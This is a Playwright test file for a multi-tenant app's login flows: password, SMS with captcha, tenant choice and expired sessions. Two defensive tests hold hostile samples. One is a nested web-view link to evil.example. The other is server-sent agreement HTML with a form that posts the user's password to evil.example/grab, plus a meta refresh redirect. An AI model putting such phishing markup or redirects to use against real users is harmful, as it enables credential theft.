import { expect, type Page } from '@playwright/test'
import { loadGatewayConfig } from '../gateway/config'
import {
  LOGIN_PAGE as LOGIN,
  openSharedLink,
  skipConsent,
  skipPopupNotice,
  test,
  testEnv as env,
  tickAgreement,
  typePassword,
  watchForeignSite,
} from './helpers'
import { sessionProfile } from './member-session'
import { devRead, waitForResend } from './register-steps'
import * as noticePaths from '../src/services/contract/notice'
import * as ssoPaths from '../src/services/contract/sso'
import * as userPaths from '../src/services/contract/user'

const BASE_API = env.VITE_BASE_API
const TENANT_ID = env.VITE_TENANT_ID
const SECOND_TENANT_ID = loadGatewayConfig('test').secondTenantId
const PASSWORD = env.GATEWAY_DEMO_PASSWORD
const HOME = 'section.page[data-route="pages/index/index"]'
const WEB_VIEW = 'section.page[data-route="pages/components/webView"]'
const SELECT_TENANT = 'section.page[data-route="pages/login/components/select-tenant"]'
const ACCOUNT_LOGIN = ssoPaths.httpAccountLogin
const NOTICE_PAGE = noticePaths.httpGetNoticePage
const CAPTCHA_IMAGE = `${BASE_API}${ssoPaths.captchaImage}?uuid=`

/** The stored value of one of the app's storage entries of a tenant. */
async function stored(page: Page, key: string, tenant = TENANT_ID): Promise<unknown> {
  // The key is passed as an argument because the function runs in the browser and cannot see
  // variables of the test.
  const raw = await page.evaluate((name) => localStorage.getItem(name), `${tenant}-${key}`)
  // Null means that there is no entry at all; otherwise the value sits under `_` in the stored
  // JSON.
  return raw === null ? null : JSON.parse(raw)._
}

/** Every text the app keeps in the browser's storage. */
const storageText = (page: Page) =>
  page.evaluate(() =>
    Object.keys(localStorage)
      .map((key) => localStorage.getItem(key))
      .join('\n'),
  )

test.beforeEach(async ({ page }) => {
  await skipConsent(page)
  // The SMS and tenant choice tests end up in the second tenant, so its notice has to be skipped
  // as well.
  await skipPopupNotice(page, [TENANT_ID, SECOND_TENANT_ID])
})

test('a visitor logs in with password and remember-me, and finds both filled in next time', async ({
  page,
}) => {
  await page.goto('/')
  await page.locator(HOME).getByRole('button', { name: '搜索' }).click()
  await expect(page.getByText('您尚未登录, 请前往登录!')).toBeVisible()
  await page.getByRole('button', { name: '去登录' }).click()

  const login = page.locator(LOGIN)
  await expect(page).toHaveURL(
    new RegExp(`#/pages/login/index\\?tenantId=${TENANT_ID}&back_href=$`),
  )
  await expect(login.locator('.nav-bar').locator('h1')).toHaveText('登录')
  await expect(login.locator('.login__logo img')).toHaveAttribute('src', /login-logo-yunchuan/)
  await page.screenshot({ path: test.info().outputPath('login-password.png') })

  await login.getByPlaceholder('请输入账号').fill('13800000001')
  await typePassword(page, PASSWORD)
  await tickAgreement(page)
  await login.getByText('记住我').click()
  await login.getByRole('button', { name: '提交' }).click()

  // No return address: the user lands on the first tab, logged in.
  await expect(page.locator(HOME)).toBeVisible()
  await expect(page.locator('section.page')).toHaveCount(1)
  expect(String(await stored(page, 'token'))).toMatch(/^[0-9a-f]{32}$/)
  expect(
    JSON.parse((await page.evaluate(() => localStorage.getItem('tenantInfo'))) ?? '{}'),
  ).toMatchObject({
    loginFlag: 1,
    profile: { tenantId: TENANT_ID },
  })
  const kept = await storageText(page)
  expect(kept.includes(PASSWORD), 'the password is stored in clear').toBe(false)

  // The next visit, logged out, has both fields filled in.
  await page.evaluate((key) => localStorage.removeItem(key), `${TENANT_ID}-token`)
  await page.goto('about:blank')
  await page.goto('/#/pages/login/index')
  const next = page.locator(LOGIN)
  await expect(next.getByPlaceholder('请输入账号')).toHaveValue('13800000001')
  const filled = await next.getByPlaceholder('请输入密码').inputValue()
  expect(filled === PASSWORD, 'the remembered password is filled in').toBe(true)
  await expect(next.locator('.login__tick .van-checkbox').nth(1)).toHaveAttribute(
    'aria-checked',
    'true',
  )
})

test("a wrong password shows the gateway's message; the right one returns to the web page", async ({
  page,
}) => {
  await openSharedLink(page, `${BASE_API}/portal/demo`)
  const shown = page.locator(WEB_VIEW).last().frameLocator('iframe')
  await shown.locator('#btn-login').click()

  const login = page.locator(LOGIN)
  await login.getByPlaceholder('请输入账号').fill('13800000002')
  await typePassword(page, `${PASSWORD}x`)
  await tickAgreement(page)
  await login.getByRole('button', { name: '提交' }).click()
  await expect(page.getByText('账号或密码错误')).toBeVisible()
  await expect(login.getByRole('button', { name: '提交' })).toBeEnabled()
  expect(await stored(page, 'token')).toBe('')

  await typePassword(page, PASSWORD)
  await login.getByRole('button', { name: '提交' }).click()
  // Back on the portal page that asked for the login, now with the user's session.
  await expect(
    page.locator(WEB_VIEW).last().frameLocator('iframe').locator('#user-name'),
  ).toHaveText('李华')
  await expect(page.locator(LOGIN)).toHaveCount(0)
})

test("a page nested in a cold start's address opens only as it would directly: nothing foreign is framed", async ({
  page,
}) => {
  const foreign = await watchForeignSite(page)
  const webView = (address: string) =>
    `/pages/components/webView?linkUrl=${encodeURIComponent(address)}`
  const nested = webView('https://evil.example/')
  for (const address of [
    `/#/pages/index/index?sharePath=${encodeURIComponent(nested)}`,
    `/#/pages/login/index?back_href=${encodeURIComponent(nested)}`,
  ]) {
    await page.goto('about:blank')
    await page.goto(address)
    await expect(page.locator(HOME).getByRole('button', { name: '搜索' })).toBeVisible()
    await expect(page.locator('section.page')).toHaveCount(1)
    await expect(page.locator('iframe')).toHaveCount(0)
  }

  // The web view of a portal page, shared, opens over home.
  const portal = `${BASE_API}/portal/demo`
  await page.goto('about:blank')
  await page.goto(`/#/pages/index/index?sharePath=${encodeURIComponent(webView(portal))}`)
  await expect(
    page.locator(WEB_VIEW).last().frameLocator('iframe').locator('#tenant-id'),
  ).toBeVisible()
  await expect(page.locator('section.page')).toHaveCount(2)

  // A login whose return target is a portal page opens it once logged in, with the session.
  await page.goto('about:blank')
  await page.goto(`/#/pages/login/index?back_href=${encodeURIComponent(portal)}`)
  const login = page.locator(LOGIN)
  await login.getByPlaceholder('请输入账号').fill('13800000002')
  await typePassword(page, PASSWORD)
  await tickAgreement(page)
  await login.getByRole('button', { name: '提交' }).click()
  await expect(
    page.locator(WEB_VIEW).last().frameLocator('iframe').locator('#user-name'),
  ).toHaveText('李华')
  expect(foreign).toEqual([])
})

test('the agreement must be accepted before anything is sent, and can be read', async ({
  page,
}) => {
  const logins: string[] = []
  page.on('request', (req) => {
    if (req.url().includes(ACCOUNT_LOGIN)) logins.push(req.method())
  })
  await page.goto('/#/pages/login/index')
  const login = page.locator(LOGIN)
  await login.getByPlaceholder('请输入账号').fill('13800000001')
  await typePassword(page, 'whatever-1')
  await login.getByRole('button', { name: '提交' }).click()
  await expect(page.getByText('登录前请先阅读并同意用户服务协议')).toBeVisible()
  await expect(login.getByRole('button', { name: '提交' })).toBeEnabled()

  await login.getByText('《用户服务协议》').click()
  const agreement = page.locator('section.page[data-route="pages/login/components/agreement"]')
  await expect(agreement.locator('.nav-bar').locator('h1')).toHaveText('用户协议')
  await expect(agreement.getByRole('heading', { name: '用户协议和隐私权政策' })).toBeVisible()
  await expect(agreement.getByText('Velmora用户服务协议及隐私政策')).toBeVisible()
  expect(logins.filter((method) => method === 'POST')).toEqual([])
})

test('the agreement shows the server text without its forms and controls', async ({ page }) => {
  // The tenant's agreement, as a compromised server could send it.
  const agreement =
    '<h2>用户协议和隐私权政策</h2><p>请仔细阅读。</p>' +
    '<form action="https://evil.example/grab"><p>账号验证</p>' +
    '<input name="password" type="password" placeholder="请再次输入密码">' +
    '<button>确认</button></form><button formaction="https://evil.example/grab">提交</button>' +
    '<meta http-equiv="refresh" content="0;url=https://evil.example">'
  await page.route(`**${userPaths.getAccountType}**`, (route) =>
    route.fulfill({
      json: { code: 0, msg: 'ok', data: { privacyAgreement: agreement } },
      headers: { 'access-control-allow-origin': route.request().headers().origin ?? '*' },
    }),
  )
  await page.goto('/#/pages/login/components/agreement')
  const body = page.locator('.agreement__body')
  await expect(body.getByRole('heading', { name: '用户协议和隐私权政策' })).toBeVisible()
  await expect(body.getByText('账号验证')).toBeVisible()
  await expect(body.locator('form, input, button, select, textarea, meta')).toHaveCount(0)
  await expect(page.getByPlaceholder('请再次输入密码')).toHaveCount(0)
  await body.getByText('账号验证').click()
  await expect(page).toHaveURL(/#\/pages\/login\/components\/agreement/)
})

test('a user logs in by SMS code after answering the image captcha', async ({ page }) => {
  const mobile = '13900000001'
  // A code sent by an earlier run against the same gateway may still hold the number back.
  await waitForResend(page, mobile)

  // The second tenant offers the SMS code login only.
  await page.goto(`/?tenantId=${SECOND_TENANT_ID}#/pages/login/index`)
  const login = page.locator(LOGIN)
  await expect(login.getByPlaceholder('请输入验证码')).toBeVisible()
  await expect(login.getByPlaceholder('请输入密码')).toHaveCount(0)
  await expect(login.getByText('账号密码登录')).toHaveCount(0)

  await login.getByPlaceholder('请输入账号').fill(mobile)
  await login.getByRole('button', { name: '获取验证码' }).click()
  const dialog = page.locator('.sms-verify')
  const image = dialog.getByAltText('图片验证码')
  await expect(image).toHaveAttribute(
    'src',
    new RegExp(`^${CAPTCHA_IMAGE.replace(/[.?]/g, '\\$&')}`),
  )
  await page.screenshot({ path: test.info().outputPath('login-captcha.png') })
  // A tap shows another image under another key.
  const firstKey = (await image.getAttribute('src'))!.slice(CAPTCHA_IMAGE.length)
  await image.click()
  await expect(image).not.toHaveAttribute('src', `${CAPTCHA_IMAGE}${firstKey}`)
  const uuid = (await image.getAttribute('src'))!.slice(CAPTCHA_IMAGE.length)
  // The image has loaded once its answer is known to the gateway.
  await expect.poll(() => devRead(`/__dev/captcha?uuid=${uuid}`)).not.toBeNull()
  const { text } = await devRead(`/__dev/captcha?uuid=${uuid}`)
  await dialog.getByPlaceholder('请输入图片验证码').fill(text)
  await dialog.getByRole('button', { name: '提交' }).click()

  await expect(page.getByText('验证码发送成功！')).toBeVisible()
  await expect(login.getByRole('button', { name: /^重发（\d+秒）$/ })).toBeVisible()
  await login.getByText('我已阅读并同意').click()
  await page.screenshot({ path: test.info().outputPath('login-sms.png') })
  const sms = await devRead(`/__dev/sms?mobile=${mobile}`)
  await login.getByPlaceholder('请输入验证码').fill(sms.code)
  await login.getByRole('button', { name: '提交' }).click()

  await expect(page.locator(HOME)).toBeVisible()
  await expect(page.locator(LOGIN)).toHaveCount(0)
  expect(String(await stored(page, 'token', SECOND_TENANT_ID))).toMatch(/^[0-9a-f]{32}$/)
})

test('a user of two tenants picks the tenant to log in to', async ({ page }) => {
  await page.goto('/#/pages/login/index')
  const login = page.locator(LOGIN)
  await login.getByPlaceholder('请输入账号').fill('13800000003')
  await typePassword(page, PASSWORD)
  await tickAgreement(page)
  await login.getByRole('button', { name: '提交' }).click()

  const choice = page.locator(SELECT_TENANT)
  await expect(choice.locator('.nav-bar').locator('h1')).toHaveText('选择单位')
  await expect(choice.locator('.select-tenant__name')).toHaveText(['云川市总工会', '临江区总工会'])
  await page.screenshot({ path: test.info().outputPath('select-tenant.png') })
  await choice.getByRole('button', { name: /临江区总工会/ }).click()

  await expect(page.locator(HOME)).toBeVisible()
  await expect(page.locator('section.page')).toHaveCount(1)
  expect(await stored(page, 'tenantId')).toBe(SECOND_TENANT_ID)
  // The session is one of the chosen tenant.
  expect(await sessionProfile(page)).toMatchObject({ userName: '王芳', tenantId: SECOND_TENANT_ID })
})

test('an expired session leads to the login page once', async ({ page }) => {
  await page.addInitScript((tenant) => {
    const entry = (v: string) => JSON.stringify({ _: v, expire: 0 })
    localStorage.setItem(`${tenant}-tenantId`, entry(tenant))
    localStorage.setItem(`${tenant}-token`, entry('0123456789abcdef0123456789abcdef'))
  }, TENANT_ID)
  // The home page's reads with the session are refused; those of the member's notices are
  // answered late, once the login page shows.
  let loginShown: () => void = () => {}
  const shown = new Promise<void>((resolve) => (loginShown = resolve))
  let late = 0
  await page.route(`**${NOTICE_PAGE}*`, async (route) => {
    await shown
    await route.continue()
    late++
  })
  await page.goto('/')

  const login = page.locator(LOGIN)
  await expect(login).toHaveCount(1)
  await expect(page).toHaveURL(
    new RegExp(`#/pages/login/index\\?tenantId=${TENANT_ID}&back_href=$`),
  )
  expect(await stored(page, 'token')).toBe('')
  expect(await sessionProfile(page)).toBeNull()
  // The login page reads the settings without a session, and a later refusal opens nothing.
  await expect(login.getByPlaceholder('请输入密码')).toBeVisible()
  loginShown()
  await expect.poll(() => late).toBeGreaterThan(0)
  await page.waitForTimeout(500)
  await expect(login).toHaveCount(1)
  await expect(page.locator('section.page')).toHaveCount(2)
})

test("the login page's icons are drawn from the icon font, fetched as a file of its own", async ({
  page,
}) => {
  const fonts: string[] = []
  page.on('response', (res) => {
    // Only the path is tested, so a query after the file name does not matter. A font embedded in
    // the stylesheet would leave this list empty.
    if (/\.woff2$/.test(new URL(res.url()).pathname) && res.ok()) fonts.push(res.url())
  })
  await page.goto('/#/pages/login/index')
  await expect(page.locator('.login__entry-icon').first()).toBeVisible()
  const iconFontLoaded = () =>
    page.evaluate(() =>
      [...document.fonts].some((face) => face.family === 'vant-icon' && face.status === 'loaded'),
    )
  // Browsers fetch a font face once some text needs it, hence the wait for a visible icon before
  // this poll.
  await expect.poll(iconFontLoaded).toBe(true)
  await expect.poll(() => fonts.length).toBe(1)
  // The glyph has a width of its own: the font, not a fallback box, draws it.
  const width = await page
    .locator('.login__entry-icon')
    .first()
    .evaluate((el) => el.getBoundingClientRect().width)
  expect(width).toBeGreaterThan(0)
})
